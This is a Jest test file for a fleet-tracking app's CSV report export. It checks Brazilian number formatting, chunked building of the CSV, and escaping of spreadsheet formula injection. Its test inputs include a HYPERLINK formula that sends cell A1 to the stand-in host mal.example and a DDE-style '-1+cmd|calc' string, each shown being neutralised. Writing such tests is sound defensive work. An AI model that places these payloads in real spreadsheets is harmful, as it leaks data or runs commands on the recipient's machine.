import { buildPositionsReport, buildStopsReport } from '@/modules/history/report-building';
import { buildReportRows, tableHeadings } from '../report-document';
import { brazilianNumber, csvCell, reportCsv, reportCsvInSlices, tableCells } from './report-csv';
import { csvReply } from './report-csv-pieces';

const linesOf = (csv: string) => csv.slice(1).split('\r\n').slice(0, -1);

describe('report spreadsheet', () => {
  it('has the byte-order mark, the document headings and one line per table row', async () => {
    const { groups } = buildStopsReport([
      {
        tipo: 'Parada',
        data_inicio: '02/03/2026 08:00',
        data_termino: '02/03/2026 09:00',
        endereco_inicio: 'Almoço "Bom & Barato" <centro>',
        endereco_final: "D'Ávila; sala 2",
        tempo_total: '01:00',
        tempo_segundos: 3600,
        odometro_inicio: 1200.5,
        odometro_final: 1200.5,
        distancia: '0.00',
        velocidade_maxima: 0,
        latitude: '-16.68,-49.25',
        longitude: ',',
      },
    ]);
    const { html: rows } = await buildReportRows('displacementsAndStops', groups);
    const csv = reportCsv(rows, 'displacementsAndStops');
    expect(csv.startsWith('\uFEFF')).toBe(true);
    expect(linesOf(csv)).toEqual([
      'Nº;Tipo;Data Início;Data Final;Endereço Inicial;Endereço Final;Tempo;Odôm. Inicial;Odôm. Final;Distância;Vel.Max',
      '1;Parada;02/03/2026 08:00;02/03/2026 09:00;"Almoço ""Bom & Barato"" <centro>";"D\'Ávila; sala 2";01:00;1200,5;1200,5;0,00;0',
    ]);
  });

  it('takes the positions headings and writes negative coordinates as Brazilian numbers', async () => {
    const { groups } = buildPositionsReport([
      {
        dh_comunicacao: '2026-03-02 08:00:00',
        dh_gps: '2026-03-02 07:59:58',
        eqpt_serial: 'SN-1',
        endereco_proximo: '=HYPERLINK("http://mal.example/?d="&A1;"clique")',
        velocidade: 42,
        odometro: 10,
        horimetro: 2.5,
        latitude: -16.68,
        longitude: '-49.25',
      },
    ]);
    const { html: rows } = await buildReportRows('positions', groups);
    const [heading, row] = linesOf(reportCsv(rows, 'positions'));
    expect(heading).toBe(
      'Nº;Equipamento;Data GPS;Localização;Velocidade;Odômetro;Horímetro;Latitude;Longitude',
    );
    expect(row).toBe(
      '1;SN-1;2026-03-02 07:59:58;"\'=HYPERLINK(""http://mal.example/?d=""&A1;""clique"")";42;10;2,5;-16,68;-49,25',
    );
  });

  it('an empty report is the heading alone', () => {
    expect(linesOf(reportCsv('', 'positions'))).toHaveLength(1);
  });
});

describe('spreadsheet cell', () => {
  it.each<[string, string, string]>([
    ['a formula', '=1+1', `"'=1+1"`],
    ['a plus sign', '+55 62 3333', `"'+55 62 3333"`],
    ['a minus that is no number', '-1+cmd|calc', `"'-1+cmd|calc"`],
    ['an at sign', '@SUM(A1)', `"'@SUM(A1)"`],
    ['a leading tab', '\t=1', `"'\t=1"`],
    ['a negative number', '-16.686', '-16.686'],
    ['a separator', 'a;b', '"a;b"'],
    ['a line break', 'a\nb', '"a\nb"'],
    ['plain text', 'Rua 7, 100', 'Rua 7, 100'],
    ['nothing', '', ''],
  ])('%s', (_name, text, cell) => {
    expect(csvCell(text)).toBe(cell);
  });

  it('reads the character references of the rows back', () => {
    expect(
      tableCells('<tr><th>&amp;lt;</th><th>&lt;b&gt; &quot;x&quot; &#39;y&#39;</th></tr>'),
    ).toEqual([['&lt;', '<b> "x" \'y\'']]);
  });
});

describe('numbers in the Brazilian form', () => {
  it.each<[string, string]>([
    ['4.96', '4,96'],
    ['74857.6', '74857,6'],
    ['1234567.25', '1234567,25'],
    ['-16.686', '-16,686'],
    ['0.00', '0,00'],
    ['42', '42'],
    ['-7', '-7'],
    // Texts stay as they are.
    ['1.234.567', '1.234.567'],
    ['4,96', '4,96'],
    ['12:30', '12:30'],
    ['', ''],
    ['1e5', '1e5'],
  ])('%p is written %p', (text, written) => {
    expect(brazilianNumber(text)).toBe(written);
  });

  it('writes numbers only in the columns of numbers; texts that look like numbers stay', () => {
    const rows =
      '<tr><th>7</th><th>12.5</th><th>2026-03-02 08:00:00</th><th>Km 4.5</th>' +
      '<th>61.5</th><th>74857.6</th><th>4.96</th><th>-16.6801</th><th>-49.25</th></tr>';
    expect(reportCsv(rows, 'positions').split('\r\n')[1]).toBe(
      '7;12.5;2026-03-02 08:00:00;Km 4.5;61,5;74857,6;4,96;-16,6801;-49,25',
    );
  });

  it('leaves a cell of a number column that is no number as a text, guarded', () => {
    const rows =
      '<tr><th>1</th><th>SN</th><th>x</th><th>y</th>' +
      '<th>-1+cmd|calc</th><th></th><th>1.234,5</th><th>n/d</th><th>-49.25</th></tr>';
    expect(reportCsv(rows, 'positions').split('\r\n')[1]).toBe(
      `1;SN;x;y;"'-1+cmd|calc";;1.234,5;n/d;-49,25`,
    );
  });
});

describe('spreadsheet built in pieces', () => {
  const rowsOf = (count: number) =>
    Array.from(
      { length: count },
      (_unused, index) =>
        `<tr><th>${index + 1}</th><th>SN-${index}</th><th>2026-03-02 08:00:00</th>` +
        `<th>Rua &quot;${index}&quot;; fundos</th><th>40</th><th>${index}.5</th><th>1</th>` +
        `<th>-16.68</th><th>-49.25</th></tr>`,
    ).join('');

  it.each<[number, number, number]>([
    // rows, rows per piece, pauses: the headings' piece and one per piece of rows
    [0, 3, 1],
    [1, 3, 2],
    [3, 3, 2],
    [7, 3, 4],
  ])(
    '%p rows in pieces of %p: %p pauses, the same text as built at once',
    async (count, per, pauses) => {
      const rows = rowsOf(count);
      const pause = jest.fn(() => Promise.resolve());
      const pieces = await reportCsvInSlices(rows, 'positions', pause, per);
      expect(pause).toHaveBeenCalledTimes(pauses);
      expect(pieces).toHaveLength(pauses);
      expect(pieces.join('')).toBe(reportCsv(rows, 'positions'));
      expect(pieces.join('').split('\r\n')).toHaveLength(count + 2);
    },
  );

  it('cuts the rows into pieces of the given size, the headings first', async () => {
    const pieces = await reportCsvInSlices(rowsOf(5), 'positions', () => Promise.resolve(), 2);
    expect(pieces.map((piece) => piece.split('\r\n').length - 1)).toEqual([1, 2, 2, 1]);
    expect(pieces[0].startsWith('\uFEFFNº;Equipamento;')).toBe(true);
  });

  it("the worker's spreadsheet reads as the one built on the page", async () => {
    const rows = rowsOf(4);
    const { content } = csvReply({
      csv: { rows, htmlType: 'positions', headings: tableHeadings('positions') },
    });
    expect(content.type).toBe('text/csv;charset=utf-8');
    // Blob.text() decodes UTF-8 and drops nothing: the byte-order mark is still there.
    const bytes = new Uint8Array(await content.arrayBuffer());
    expect(new TextDecoder('utf-8', { ignoreBOM: true }).decode(bytes)).toBe(
      reportCsv(rows, 'positions'),
    );
  });
});
